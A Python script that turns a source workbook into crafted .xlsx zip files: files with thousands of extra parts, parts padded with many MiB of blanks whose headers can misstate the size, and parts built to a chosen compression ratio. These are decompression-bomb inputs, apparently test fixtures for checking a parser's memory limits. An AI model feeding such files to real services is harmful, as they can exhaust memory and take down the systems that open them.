#!/usr/bin/env python3
"""Writes a crafted copy of a workbook, in little memory whatever it unpacks to.

xlsx_bombs.py SOURCE TARGET KIND [ARGUMENTS]
  parts COUNT                  the parts of SOURCE and COUNT empty parts more
  padded PART MIB [STATED]     PART with MIB MiB of blanks before its last element, its headers
                               stating STATED bytes (default: what it unpacks to)
  extra COUNT MIB RATIO        the parts of SOURCE and COUNT parts more of MIB MiB each that pack
                               about RATIO:1
"""
import os
import random
import struct
import sys
import zipfile
import zlib

MIB = 1 << 20


class Piece:
    """Raw deflate data that can be followed by another piece: each ends on a full flush."""

    def __init__(self, data, times=1):
        packer = zlib.compressobj(6, zlib.DEFLATED, -15)
        self.packed = packer.compress(data) + packer.flush(zlib.Z_FULL_FLUSH)
        self.data = data
        self.times = times


def write_zip(target, parts):
    """parts: (name, [Piece], stated size or None) in order."""
    central = []
    with open(target, "wb") as out:
        for name, pieces, stated in parts:
            crc, size, packed = 0, 0, 0
            for piece in pieces:
                for _ in range(piece.times):
                    crc = zlib.crc32(piece.data, crc)
                size += len(piece.data) * piece.times
                packed += len(piece.packed) * piece.times
            ending = b"\x03\x00"  # an empty final block
            packed += len(ending)
            stated = size if stated is None else stated
            encoded = name.encode()
            offset = out.tell()
            out.write(struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0x800, 8, 0, 0x21, crc, packed, stated,
                                  len(encoded), 0) + encoded)
            for piece in pieces:
                for _ in range(piece.times):
                    out.write(piece.packed)
            out.write(ending)
            central.append(struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, 0x800, 8, 0, 0x21, crc,
                                       packed, stated, len(encoded), 0, 0, 0, 0, 0, offset) + encoded)
        start = out.tell()
        for entry in central:
            out.write(entry)
        out.write(struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, len(central), len(central), out.tell() - start,
                              start, 0))


def blanks(mib):
    return Piece(b" " * MIB, mib)


def main():
    source, target, kind = sys.argv[1:4]
    arguments = sys.argv[4:]
    with zipfile.ZipFile(source) as book:
        parts = [(item.filename, [Piece(book.read(item.filename))], None) for item in book.infolist()]
    if kind == "parts":
        parts += [("xl/media/empty%d.bin" % i, [], None) for i in range(int(arguments[0]))]
    elif kind == "padded":
        name, mib = arguments[0], int(arguments[1])
        stated = int(arguments[2]) if len(arguments) > 2 else None
        for i, (part, pieces, _) in enumerate(parts):
            if part == name:
                data = pieces[0].data
                end = data.rindex(b"</")
                parts[i] = (part, [Piece(data[:end]), blanks(mib), Piece(data[end:])], stated)
    elif kind == "extra":
        count, mib, ratio = int(arguments[0]), int(arguments[1]), int(arguments[2])
        # Pieces of 4 KiB, a few random letters and blanks, pack to about the ratio asked.
        noise = random.Random(56)
        letters = 4096 * 12 // (ratio * 10)
        block = bytearray()
        while len(block) < MIB:
            block += bytes(noise.choice(b"abcdefghijklmnopqrstuvwxyz") for _ in range(letters))
            block += b" " * (4096 - letters)
        piece = Piece(bytes(block[:MIB]), mib)
        parts += [("xl/media/data%d.bin" % i, [piece], None) for i in range(count)]
    else:
        sys.exit("unknown kind " + kind)
    write_zip(target, parts)
    print(os.path.getsize(target))


main()
